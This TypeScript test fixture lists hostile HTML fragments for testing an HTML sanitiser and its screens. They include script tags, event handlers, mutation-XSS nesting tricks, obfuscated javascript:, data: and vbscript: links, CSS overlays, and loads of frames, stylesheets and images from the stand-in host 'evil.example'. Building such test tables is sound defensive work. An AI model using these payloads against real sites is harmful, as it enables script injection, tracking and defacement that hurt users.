/**
 * The one table of hostile HTML every HTML view is tried with: the sanitiser's browser test and the
 * screens' Playwright spec both walk it. A row is a fragment a server or a colleague could send; each
 * active part of it would set `window.__pwned` (to the row's name), load something from
 * `HOSTILE_HOST`, open a link of a script scheme or cover the app. A new vector joins by a row.
 */
export const HOSTILE_HOST = 'evil.example';

export interface HostileRow {
  name: string;
  html: string;
}

const pwn = (name: string) => `window.__pwned='${name}'`;
const remote = (file: string) => `https://${HOSTILE_HOST}/${file}`;

/** Addresses of a script or inline document, with the case, entity and white-space tricks that slip past a naive check. */
export const SCRIPT_LINK_ADDRESSES: readonly string[] = [
  `javascript:${pwn('link')}`,
  `JaVaScRiPt:${pwn('link-case')}`,
  ` \t javascript:${pwn('link-space')}`,
  `java\tscript:${pwn('link-tab')}`,
  `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${pwn('link-entities')}`,
  `&#x6A;avascript&colon;${pwn('link-hex')}`,
  `jav&#x0A;ascript:${pwn('link-newline')}`,
  `data:text/html;base64,PHNjcmlwdD53aW5kb3cub3BlbmVyLl9fcHduZWQ9J2RhdGEnPC9zY3JpcHQ+`,
  `DATA:text/html,<script>${pwn('data-case')}</script>`,
  'vbscript:msgbox(1)',
  'VBScript:msgbox(1)',
];

export const HOSTILE_HTML: readonly HostileRow[] = [
  { name: 'script', html: `<p>a</p><script>${pwn('script')}</script>` },
  { name: 'img onerror', html: `<img src="x" onerror="${pwn('onerror')}">` },
  { name: 'onclick', html: `<p onclick="${pwn('onclick')}" onmouseover="${pwn('onmouseover')}">tap me</p>` },
  { name: 'details ontoggle', html: `<details open ontoggle="${pwn('ontoggle')}"><summary>s</summary>d</details>` },
  { name: 'input autofocus', html: `<input autofocus onfocus="${pwn('onfocus')}">` },
  { name: 'svg onload', html: `<svg onload="${pwn('svg')}"><circle r="5"></circle></svg>` },
  { name: 'svg animate', html: `<svg><animate onbegin="${pwn('animate')}" attributeName="x" dur="1s"></animate><a href="javascript:${pwn('svg-link')}"><text y="10">svg link</text></a></svg>` },
  { name: 'math', html: `<math><mtext><table><mglyph><style><img src=x onerror="${pwn('math')}"></style></mglyph></table></mtext></math>` },
  { name: 'noscript', html: `<noscript><p title="</noscript><img src=x onerror=${pwn('noscript')}>"></p></noscript>` },
  { name: 'iframe', html: `<iframe srcdoc="<script>parent.__pwned='iframe'</script>"></iframe><iframe src="${remote('frame')}"></iframe>` },
  { name: 'object and embed', html: `<object data="javascript:${pwn('object')}"></object><embed src="${remote('embed.swf')}">` },
  { name: 'form action', html: `<form action="javascript:${pwn('form')}"><button>send form</button></form><button formaction="javascript:${pwn('formaction')}">send button</button>` },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=javascript:${pwn('meta')}">` },
  { name: 'base href', html: `<base href="https://${HOSTILE_HOST}/">` },
  { name: 'link stylesheet', html: `<link rel="stylesheet" href="${remote('sheet.css')}">` },
  { name: 'style import', html: `<style>@import url(${remote('import.css')}); body { display: none }</style>` },
  { name: 'cover the app', html: `<div style="position: fixed; inset: 0; z-index: 2147483647; background-color: red">cover</div>` },
  { name: 'leave the box', html: `<div style="position: absolute; top: -500px; left: -500px; transform: scale(20)">out</div><p style="margin-top: -900px; text-indent: -9999px">up</p>` },
  { name: 'css url', html: `<div style="background: url(${remote('bg.png')}); background-image: url(//${HOSTILE_HOST}/bg2.png); list-style-image: url(${remote('li.png')})">bg</div>` },
  { name: 'remote picture', html: `<img src="${remote('p.gif')}"><img src="//${HOSTILE_HOST}/p2.gif"><img src=" HTTPS://${HOSTILE_HOST.toUpperCase()}/p3.gif">` },
  { name: 'srcset', html: `<img src="x.png" srcset="${remote('a.png')} 1x, ${remote('b.png')} 2x"><picture><source srcset="${remote('c.png')}"><img src="x.png"></picture>` },
  { name: 'media', html: `<video poster="${remote('poster.png')}" src="${remote('v.mp4')}"></video><audio src="${remote('a.mp3')}"></audio>` },
  { name: 'ping', html: `<a href="https://www.example.com/" ping="${remote('ping')}">pinged</a>` },
  { name: 'area', html: `<map name="m"><area shape="rect" coords="0,0,10,10" href="javascript:${pwn('area')}"></map>` },
  ...SCRIPT_LINK_ADDRESSES.map((address, index) => ({ name: `script link ${index + 1}`, html: `<a href="${address}">bad link ${index + 1}</a>` })),
];

/** All rows in one body, each in a block titled by its row, so a screen draws the whole table at once. */
export function hostileBody(): string {
  return HOSTILE_HTML.map((row) => `<div title="row: ${row.name}">${row.html}</div>`).join('');
}
